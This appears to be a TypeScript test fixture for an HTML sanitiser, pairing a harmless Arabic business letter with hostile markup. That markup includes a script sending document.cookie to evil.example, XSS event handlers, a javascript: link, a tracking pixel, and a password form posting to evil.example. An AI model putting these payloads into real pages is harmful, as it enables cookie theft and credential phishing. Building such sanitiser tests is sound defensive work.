/**
 * A document body that carries everything an HTML sanitiser has to take out: a script, an event
 * handler, a tracking image from another host, a javascript: link, a frame, a style sheet and a
 * form. The text around them is harmless and must stay.
 */
export const HOSTILE_CONTENT = [
  '<h2>إفادة بشأن طلب صيانة الطابعات المركزية</h2>',
  '<p>نفيدكم بأنه تم استلام طلبكم، ونرجو الاطلاع على التفاصيل أدناه.</p>',
  "<script>document.title = 'hijacked'; fetch('https://evil.example/steal?c=' + document.cookie);</script>",
  '<p><img src="missing.png" onerror="alert(\'xss\')" alt="صورة مفقودة"></p>',
  '<p><img src="https://tracker.example/x.png" width="1" height="1" alt=""></p>',
  '<p><a href="javascript:alert(document.cookie)">اضغط هنا لعرض المرفق</a></p>',
  '<iframe src="https://evil.example/frame" width="300" height="200"></iframe>',
  '<style>body { display: none; } p { color: transparent; }</style>',
  '<form action="https://evil.example/collect" method="post"><p>أدخل كلمة المرور للمتابعة:</p><input type="password" name="password"><button type="submit">متابعة</button></form>',
  '<p>وتفضلوا بقبول فائق الاحترام.</p>',
].join('\n');
